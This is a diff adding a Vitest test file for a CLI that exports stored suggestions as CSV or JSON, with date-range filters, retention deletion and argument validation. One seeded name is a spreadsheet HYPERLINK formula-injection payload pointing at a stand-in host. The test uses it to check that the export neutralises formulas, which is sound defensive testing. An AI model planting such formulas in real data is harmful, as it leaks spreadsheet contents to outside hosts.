@@ -1,0 +1,148 @@
+import { execFileSync } from 'node:child_process';
+import fs from 'node:fs';
+import path from 'node:path';
+import { afterEach, beforeEach, describe, expect, it } from 'vitest';
+import { closeDb, DB_FILE_NAME, openDb } from '../src/storage/db';
+import { createSuggestionRepository, type NewSuggestion } from '../src/storage/suggestions';
+import { makeTempDir } from '../src/testing/harness';
+import { runSuggestionExport } from './suggestions';
+
+let temp: ReturnType<typeof makeTempDir>;
+beforeEach(() => {
+  temp = makeTempDir('suggestions-export-');
+});
+afterEach(() => temp.remove());
+
+const DAY_MS = 24 * 60 * 60 * 1000;
+
+/** Stores suggestions created at the given times in a database in the temp folder. */
+function seed(rows: [created: Date, suggestion: Partial<NewSuggestion>][]): void {
+  const db = openDb(temp.dir);
+  const suggestions = createSuggestionRepository(db);
+  for (const [created, suggestion] of rows) {
+    suggestions.add(
+      { name: 'N', phone_no: '0123456789', email: 'a@b.cd', message: 'M', ...suggestion },
+      created,
+    );
+  }
+  closeDb(db);
+}
+
+/** The command on the temp folder's database, with its output collected. */
+function run(args: string[], env: Record<string, string> = {}) {
+  let out = '';
+  let err = '';
+  const code = runSuggestionExport(args, { DATA_DIR: temp.dir, ...env }, temp.dir, {
+    out: { write: (text: string) => (out += text) },
+    err: { write: (text: string) => (err += text) },
+  });
+  return { code, out, err };
+}
+
+describe('npm run suggestions', () => {
+  const recent = (daysAgo: number, hour = 12) => {
+    const day = new Date(Date.now() - daysAgo * DAY_MS);
+    return new Date(Date.UTC(day.getUTCFullYear(), day.getUTCMonth(), day.getUTCDate(), hour));
+  };
+
+  it('prints every kept suggestion as CSV, oldest first, quoted where needed and safe to open', () => {
+    seed([
+      [recent(2), { name: 'Asha, "A."', message: 'line 1\nline 2', email: 'asha@school.in' }],
+      [recent(3), { name: '=HYPERLINK("http://x.example/?"&A1)', phone_no: '+911234567', message: 'ગણિત' }],
+    ]);
+    const { code, out, err } = run([]);
+    expect(code).toBe(0);
+    const [older, newer] = [recent(3).toISOString(), recent(2).toISOString()];
+    expect(out).toBe(
+      'id,created_at,name,phone_no,email,message\n' +
+        `2,${older},"'=HYPERLINK(""http://x.example/?""&A1)",'+911234567,a@b.cd,ગણિત\n` +
+        `1,${newer},"Asha, ""A.""",0123456789,asha@school.in,"line 1\nline 2"\n`,
+    );
+    expect(err).toBe(`2 suggestions from ${path.join(temp.dir, DB_FILE_NAME)}\n`);
+  });
+
+  it('prints JSON records, the days of --since and --until included whole', () => {
+    seed([
+      [recent(10), { name: 'too early' }],
+      [recent(9, 0), { name: 'first hour of since' }],
+      [recent(7, 23), { name: 'last hour of until' }],
+      [recent(6, 0), { name: 'too late' }],
+    ]);
+    const day = (daysAgo: number) => recent(daysAgo).toISOString().slice(0, 10);
+    const { code, out } = run(['--format', 'json', '--since', day(9), '--until', day(7)]);
+    expect(code).toBe(0);
+    const records = JSON.parse(out) as Record<string, unknown>[];
+    expect(records.map((record) => record.name)).toEqual(['first hour of since', 'last hour of until']);
+    expect(Object.keys(records[0] ?? {})).toEqual([
+      'id',
+      'created_at',
+      'name',
+      'phone_no',
+      'email',
+      'message',
+    ]);
+
+    const exact = run([
+      '--format=json',
+      '--since',
+      recent(9, 0).toISOString(),
+      '--until',
+      recent(9, 0).toISOString(),
+    ]);
+    expect((JSON.parse(exact.out) as unknown[]).length).toBe(1);
+    expect(run(['--format', 'json', '--since', day(1)]).out).toBe('[]\n');
+  });
+
+  it('deletes what is past the retention before printing', () => {
+    seed([
+      [recent(40), { name: 'expired' }],
+      [recent(20), { name: 'kept' }],
+    ]);
+    const { out, err } = run(['--format', 'json'], { SUGGESTION_RETENTION_DAYS: '30' });
+    expect((JSON.parse(out) as { name: string }[]).map((record) => record.name)).toEqual(['kept']);
+    expect(err).toContain('Deleted 1 suggestion older than 30 days.');
+    expect(run(['--format', 'json']).out).not.toContain('expired');
+  });
+
+  it.each<[what: string, args: string[], message: RegExp]>([
+    ['an unknown format', ['--format', 'xml'], /--format is csv or json/],
+    ['a day that does not exist', ['--since', '2024-02-30'], /there is no day 2024-02-30/],
+    ['a time without its zone', ['--until', '2024-02-01T10:00'], /--until takes a day/],
+    ['a day written otherwise', ['--since', '01/02/2024'], /--since takes a day/],
+    [
+      'a range that ends before it starts',
+      ['--since', '2024-03-01', '--until', '2024-02-01'],
+      /--since is after/,
+    ],
+    ['an unknown option', ['--all'], /Unknown option '--all'/],
+  ])('refuses %s with the usage', (_what, args, message) => {
+    seed([]);
+    const { code, out, err } = run(args);
+    expect(code).toBe(2);
+    expect(out).toBe('');
+    expect(err).toMatch(message);
+    expect(err).toContain('Usage: npm run suggestions');
+  });
+
+  it('refuses a data folder without a database rather than creating one', () => {
+    const missing = path.join(temp.dir, 'elsewhere');
+    const { code, err } = run([], { DATA_DIR: missing });
+    expect(code).toBe(1);
+    expect(err).toContain(`No database at ${path.join(missing, DB_FILE_NAME)}`);
+    expect(fs.existsSync(missing)).toBe(false);
+  });
+
+  it('runs as a command, with DATA_DIR relative to the folder it was started from', () => {
+    seed([[recent(1), { name: 'from the command' }]]);
+    const script = path.join(import.meta.dirname, 'suggestions.ts');
+    const out = execFileSync(process.execPath, ['--import', 'tsx', script, '--format', 'json'], {
+      cwd: import.meta.dirname,
+      env: { ...process.env, INIT_CWD: path.dirname(temp.dir), DATA_DIR: path.basename(temp.dir) },
+      encoding: 'utf8',
+      stdio: ['ignore', 'pipe', 'pipe'],
+    });
+    expect((JSON.parse(out) as { name: string }[]).map((record) => record.name)).toEqual([
+      'from the command',
+    ]);
+  });
+});
